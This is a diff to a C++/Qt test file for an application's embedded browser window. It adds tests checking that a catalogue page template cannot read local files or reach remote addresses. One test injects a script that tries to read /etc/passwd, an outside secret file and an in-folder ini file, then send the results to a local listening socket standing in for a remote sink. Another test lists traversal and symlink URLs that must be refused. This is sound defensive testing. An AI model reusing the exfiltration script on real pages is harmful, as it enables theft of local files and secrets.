@@ -2,6 +2,7 @@
 // commands caught and turned into new searches, ordinary links followed, the window's life,
 // layout and printing.
 #include "control/core/Library.h"
+#include "control/pages/LocalPageAccess.h"
 #include "control/pages/PageSchemes.h"
 #include "control/pages/PrintPage.h"
 #include "control/pages/frmBrowser.h"
@@ -17,6 +18,8 @@
 #include <QPrintPreviewWidget>
 #include <QPrinter>
 #include <QSignalSpy>
+#include <QTcpServer>
+#include <QTcpSocket>
 #include <QTemporaryDir>
 #include <QTest>
 #include <QTimer>
@@ -189,6 +192,104 @@ TEST_F(BrowserTest, OrdinaryLinksAndCapitalMarkNavigate)
     ASSERT_TRUE(loaded.wait(20000));
     EXPECT_EQ(commands.count(), 0);
     EXPECT_TRUE(shownUrl(w).contains(QStringLiteral("XPROC:x.htm"))) << shownUrl(w).toStdString();
+}
+
+// A catalogue template whose script tries to read a file outside the data folder and one inside
+// it, and to send what it found to a remote address: it reads nothing and sends nothing, while
+// the data folder's picture still shows and the page's command still works.
+TEST_F(BrowserTest, TemplateScriptReadsNoFileAndReachesNoRemoteAddress)
+{
+    QTemporaryDir outside;
+    writeFile(outside.filePath("secret.txt"), "TOPSECRET outside");
+    writeFile(folder + "/Prova.ini", "[infogen]\nkey=TOPSECRET inside\n");
+    QImage img(40, 30, QImage::Format_RGB32);
+    img.fill(Qt::red);
+    ASSERT_TRUE(img.save(folder + "/E1.png"));
+    QTcpServer remote;
+    ASSERT_TRUE(remote.listen(QHostAddress::LocalHost));
+    int remoteHits = 0;
+    QObject::connect(&remote, &QTcpServer::newConnection, [&] {
+        while (QTcpSocket *s = remote.nextPendingConnection()) {
+            ++remoteHits;
+            s->abort();
+        }
+    });
+    const QString secret = QUrl::fromLocalFile(outside.filePath("secret.txt")).toString();
+    const QString sink = QStringLiteral("http://127.0.0.1:%1/").arg(remote.serverPort());
+    QString tpl = QString::fromUtf8(readFile(folder + "/ricerca.htm"));
+    tpl.replace(
+        QStringLiteral("</body>"),
+        QStringLiteral(
+            "<img id=\"pic\" src=\"E1.png\"><img id=\"far\" src=\"%1img\">"
+            "<iframe id=\"fr\" src=\"%2\"></iframe><script>\n"
+            "window.kxRead = [];\n"
+            "function kxNote(w, t) { if (t && t.indexOf('TOPSECRET') >= 0) kxRead.push(w); }\n"
+            "function kxGet(w, u) { try { var x = new XMLHttpRequest();"
+            " x.open('GET', u, false); x.send(); kxNote(w, x.responseText); } catch (e) {} }\n"
+            "kxGet('outside', '%2'); kxGet('passwd', 'file:///etc/passwd');"
+            " kxGet('inside', 'Prova.ini');\n"
+            "try { var b = new XMLHttpRequest(); b.open('GET', '%1x?' + kxRead.join());"
+            " b.send(); } catch (e) {}\n"
+            "document.body.setAttribute('data-read', 'ran:' + kxRead.join());\n"
+            "</script></body>")
+            .arg(sink, secret));
+    writeFile(folder + "/ricerca.htm", tpl.toUtf8());
+
+    frmBrowser w;
+    w.show();
+    ASSERT_TRUE(w.EnsureBrowser());
+    QSignalSpy ready(&w, &frmBrowser::searchPageReady);
+    QSignalSpy commands(&w, &frmBrowser::pageCommand);
+    w.CaricaRicerca(QStringLiteral("*"), QString(), QString());
+    ASSERT_TRUE(waitReady(w, ready));
+    QEventLoop settle;
+    QTimer::singleShot(1500, &settle, &QEventLoop::quit);
+    settle.exec();
+
+    // The page's own script ran, and read nothing (the test's script sees the page's document,
+    // not its variables).
+    EXPECT_EQ(w.evaluate(QStringLiteral("document.body.getAttribute('data-read')")).toString(),
+              QStringLiteral("ran:"));
+    EXPECT_EQ(
+        w.evaluate(QStringLiteral("(function(){try{return document.getElementById('fr')"
+                                  ".contentDocument.body.textContent;}catch(e){return '';}})()"))
+            .toString()
+            .contains(QStringLiteral("TOPSECRET")),
+        false);
+    EXPECT_EQ(remoteHits, 0);
+    EXPECT_EQ(w.evaluate(QStringLiteral("document.getElementById('pic').naturalWidth")).toInt(),
+              40);
+    EXPECT_EQ(listed(w), (QStringList{"A-1", "B-2", "B-3"}));
+    ready.clear();
+    w.evaluate(QStringLiteral("document.getElementById('cmd').click(); true"));
+    ASSERT_TRUE(waitReady(w, ready));
+    EXPECT_EQ(commands.count(), 1);
+}
+
+TEST(LocalPageAccess, PartsLoadOnlyFromTheDataFolder)
+{
+    QTemporaryDir dir;
+    const QString folder = dir.filePath("Cat");
+    QDir().mkpath(folder);
+    ASSERT_TRUE(QFile::link("/etc", folder + "/out"));
+    const std::pair<QString, bool> cases[] = {
+        {QUrl::fromLocalFile(folder + "/E1.png").toString(), true},
+        {QUrl::fromLocalFile(folder + "/sub/x.css").toString(), true},
+        {QUrl::fromLocalFile(folder + "/../secret.txt").toString(), false},
+        {QUrl::fromLocalFile(folder + "2/x.png").toString(), false},
+        {QUrl::fromLocalFile(folder + "/out/passwd").toString(), false}, // a link out of it
+        {"file:///etc/passwd", false},
+        {"file://server/share/x.png", false},
+        {"http://127.0.0.1/x.png", false},
+        {"https://example.org/x.js", false},
+        {"ws://127.0.0.1/", false},
+        {"data:image/png;base64,AAAA", true},
+        {"xproc:cerca", true},
+    };
+    for (const auto &[url, allowed] : cases)
+        EXPECT_EQ(kx::pages::LocalPageAccess::PartAllowed(QUrl(url), folder), allowed)
+            << url.toStdString();
+    EXPECT_FALSE(kx::pages::LocalPageAccess::PartAllowed(QUrl::fromLocalFile("/x"), QString()));
 }
 
 // Runs `fn` once the window is up as the modal window.
